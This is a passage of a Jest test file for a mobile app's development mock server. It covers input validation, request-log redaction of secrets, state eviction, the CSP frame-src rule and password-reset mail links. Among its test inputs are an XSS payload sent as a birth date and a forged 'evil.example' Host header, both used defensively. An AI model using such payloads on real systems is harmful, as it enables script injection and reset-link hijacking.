        { Authorization: await memberToken() },
      );
    },
    status: 400,
    mustNot: 'change the profile',
    holds: profileUnchanged,
  },
  ...['yesterday', '1990-02-30', '1990-1-5', 'Fri Apr 12 1985', '<img src=x onerror=alert(1)>'].map(
    (dob): Row => ({
      name: `a profile save with the dob ${JSON.stringify(dob)}`,
      // 1990-02-30 has the right form but is no day of the calendar, 1990-1-5 lacks the leading
      // zeros, and the written-out date has no time.
      send: async () =>
        json('PUT', '/mobile/user/', { first_name: 'Hijack', dob }, { Authorization: await memberToken() }),
      status: 400,
      mustNot: 'change the profile',
      holds: profileUnchanged,
    }),
  ),
];

describe('hostile requests', () => {
  // The status is compared before `holds` runs, because some checks send requests of their own.
  // `holds` is awaited so that a failure in those counts.
  it.each(rows)('$name answers $status and does not $mustNot', async ({ send, status, holds }) => {
    const reply = await send();
    expect(reply.status).toBe(status);
    await holds(reply);
  });

  it('drops a request whose body never completes', async () => {
    // Needs its own server with a limit of 300 ms, so that the test is quick and the shared server
    // keeps its usual timeout.
    const quick = await startTestServer(null, { requestTimeoutMs: 300 });
    try {
      expect(await stalledBody(quick.origin)).toMatch(/^HTTP\/1\.1 408/);
    } finally {
      await quick.close();
    }
  });

  // Walks through requests that carry a secret in each place it can occur: the body, a header, the
  // path and the query. The uid is part of a path and the mailed token is put into a query.
  it('records no password, token or uid, and serves none at /__dev/requests', async () => {
    const token = (await login(SAMPLE_FIRST_LOGIN_MEMBER.username, SAMPLE_FIRST_LOGIN_MEMBER.password)).body
      .token;
    await json(
      'PUT',
      '/mobile/user/change-password',
      { is_first: true, password: 'Secret12345', currentPassword: null },
      { authorization: token },
    );
    await json('POST', `/mobile/user/login/${SAMPLE_MEMBER.uid}`, undefined);
    await json('POST', '/mobile/user/forgot-password', { email: SAMPLE_MEMBER.username, link: resetLink() });
    const resetToken = server.state.outbox.at(-1)?.token ?? '';
    await server.call('GET', `${API}/mobile/user/verify-email?token=${resetToken}`);

    // The record is checked twice, as served and as kept in memory, since hiding the values only
    // in the answer would still leave them stored.
    const served = (await server.call('GET', '/__dev/requests')).text;
    const kept = JSON.stringify(server.requests);
    for (const secret of [
      SAMPLE_FIRST_LOGIN_MEMBER.password,
      'Secret12345',
      token,
      SAMPLE_MEMBER.uid,
      resetToken,
    ]) {
      expect(served).not.toContain(secret);
      expect(kept).not.toContain(secret);
    }
    // The path itself is still there, so the secrets are not missing merely because nothing was
    // recorded.
    expect(served).toContain('/mobile/user/change-password');
  });

  it(`keeps only the latest ${MAX_RECORDED_REQUESTS} requests`, () => {
    const record: RecordedRequest[] = [];
    // Runs one step past the limit, from /0 to the limit itself, so exactly one record has to go.
    // That is the oldest, which leaves /1 in front.
    for (let i = 0; i <= MAX_RECORDED_REQUESTS; i++) {
      recordRequest(record, { method: 'GET', url: `/${i}`, headers: {}, body: undefined });
    }
    expect(record).toHaveLength(MAX_RECORDED_REQUESTS);
    expect(record[0].url).toBe('/1');
  });
});

describe('what the app sends still passes', () => {
  it.each(['URL', 'path'])('a profile save takes the photo its upload answered, as the %s', async (form) => {
    const token = await memberToken();
    const url = await uploadedPhoto(token);
    // The path form is what remains after the origin and /media/, starting with uploads/. The
    // profile save takes both forms.
    const photo = form === 'URL' ? url : url.slice(`${server.origin}/media/`.length);
    const reply = await json('PUT', '/mobile/user/', { first_name: 'Ayu', photo }, { Authorization: token });
    expect(reply.status).toBe(200);
    // The photo comes back in the form it was sent, under both names.
    expect(reply.body.data).toEqual(expect.objectContaining({ photo, image: photo }));
  });

  // Months count from 0 in `Date`, so 3 is April, and noon keeps clear of a change of day. The
  // last text has a real leap day and an offset with half an hour.
  it.each([
    '1985-04-12T00:00:00.000Z',
    '1990-01-01',
    '1985-04-12 00:00:00',
    longDateText(new Date(1985, 3, 12, 12)),
    'Thu Feb 29 2024 12:00:00 GMT-0330',
  ])('a profile save takes the dob %j', async (dob) => {
    const reply = await json('PUT', '/mobile/user/', { dob }, { Authorization: await memberToken() });
    expect(reply.status).toBe(200);
    // The date returns exactly as it was sent and is not converted to one common form.
    expect(reply.body.data.dob).toBe(dob);
  });

  it.each(['localhost', '127.0.0.1'])(
    'a reset link on %s with the port the server listens on, whatever the Host header says',
    async (hostname) => {
      // The port comes from the address where the server listens. With a forged Host header the
      // link is still accepted, so that header has no say in either direction.
      const link = `http://${hostname}:${new URL(server.origin).port}/changepassword/`;
      const reply = await json(
        'POST',
        '/mobile/user/forgot-password',
        { email: SAMPLE_MEMBER.username, link },
        { host: 'evil.example' },
      );
      expect(reply.body.status).toBe(true);
      // The mailed link is the given one followed by a token of 32 hex digits.
      expect(server.state.outbox.at(-1)?.link).toMatch(new RegExp(`^${link}[0-9a-f]{32}$`));
    },
  );
});

describe('what the state holds', () => {
  // Each entry gives a name, the limit, the way to the map and a request that adds one item. The
  // way to the map is a function because the state does not exist yet when the table is built.
  const maps: [string, number, (state: DevState) => Map<string, unknown>, () => Promise<unknown>][] = [
    ['prices', MAX_PRICES, (state) => state.prices, () => price()],
    [
      'checkout sessions',
      MAX_CHECKOUT_SESSIONS,
      (state) => state.checkoutSessions,
      () => checkoutSession({}),
    ],
    [
      'e-mail tokens',
      MAX_MAIL_TOKENS,
      (state) => state.emailTokens,
      async () => mailedEmailToken(await memberToken(), 'new@quaymark.test'),
    ],
  ];
  it.each(maps)('keeps the latest %s only, and /__dev/reset frees them', async (_what, max, held, send) => {
    const map = held(server.state);
    // Fills the map exactly to its limit. The entries stay valid for another minute, so one that
    // disappears was dropped for its age in the map and not because it expired.
    for (let i = 0; i < max; i++) map.set(`old-${i}`, { accountId: 0, expiresAt: Date.now() + 60_000 });
    await send();
    expect(map.size).toBe(max);
    // One new item pushes out one old one: the first entry is gone and the last of the old ones is
    // still there.
    expect([map.has('old-0'), map.has(`old-${max - 1}`)]).toEqual([false, true]);
    await server.call('POST', '/__dev/reset');
    // Fetches the map from the state again, so the check holds whether the reset empties the map
    // or puts a new one in its place.
    expect(held(server.state).size).toBe(0);
  });

  it('keeps the latest mails only, and /__dev/reset frees them', async () => {
    for (let i = 0; i < MAX_MAILS; i++) {
      server.state.outbox.push({
        kind: 'forgot-password',
        to: 'x',
        link: 'x',
        token: `old-${i}`,
        sentAt: '',
      });
    }
    await mailedResetToken();
    expect(server.state.outbox).toHaveLength(MAX_MAILS);
    // The outbox was full, so the new mail costs the oldest one: old-0 goes and old-1 moves to the
    // front.
    expect(server.state.outbox[0].token).toBe('old-1');
    await server.call('POST', '/__dev/reset');
    expect(server.state.outbox).toEqual([]);
  });
});

describe("the app page's frames", () => {
  it("let in the page of the video block's player, and no other site", () => {
    // The page react-native-youtube-iframe frames (it frames YouTube in turn).
    const { DEFAULT_BASE_URL } = jest.requireActual<{ DEFAULT_BASE_URL: string }>(
      'react-native-youtube-iframe/lib/commonjs/constants',
    );
    const frames = appPageCsp('', [])
      .split('; ')
      .find((directive) => directive.startsWith('frame-src '));
    // Takes the origin from the installed library, not from a copy. If an update moves the player
    // page, this fails, and the policy has to follow or the frame stays blank.
    expect(frames).toBe(`frame-src 'self' blob: ${new URL(DEFAULT_BASE_URL).origin}`);
  });
});

describe('the links a mail may carry', () => {
  // The lists are compared in order. Each own host gives an https and an http address, a
  // configured host takes the place of the own hosts and gives https alone, and with no host at
  // all the list is empty.
  it.each([
    [
      'a loopback host, on its own',
      {},
      ['127.0.0.1:8111', 'localhost:8111'],
      [
        'https://127.0.0.1:8111/changeemail/',
        'http://127.0.0.1:8111/changeemail/',
        'https://localhost:8111/changeemail/',
        'http://localhost:8111/changeemail/',
      ],
    ],
    [
      'a configured host: https only',
      { deepLinkHosts: ['app.quaymark.example'] },
      ['127.0.0.1:8111'],
      ['https://app.quaymark.example/changeemail/'],
    ],
    ['before the server listens', {}, [], []],
  ])('%s', (_name, settings, ownHosts, bases) => {
    expect(mailLinkBases('changeemail', settings, ownHosts)).toEqual(bases);
  });

  // The page comes from the configured reset page, from the site address, or else from this
  // server's /site. A slash at the end of the configured address is neither doubled nor missed.
  it.each([
    [{}, 'http://localhost:8080/site/reset-password/?type=changepassword&token='],
    [
      { siteUrls: ['https://quaymark.example/'] },
      'https://quaymark.example/reset-password/?type=changepassword&token=',
    ],
    [
      { resetPageUrls: ['https://reset.quaymark.example'] },
      'https://reset.quaymark.example/?type=changepassword&token=',
    ],
  ])('lets the reset mail open the reset page too (%j)', (settings, page) => {
    // Looks for the page among the results, because the list may hold the app's own links as well.
    expect(mailLinkBases('changepassword', settings, ['localhost:8080'])).toContain(page);
  });
});
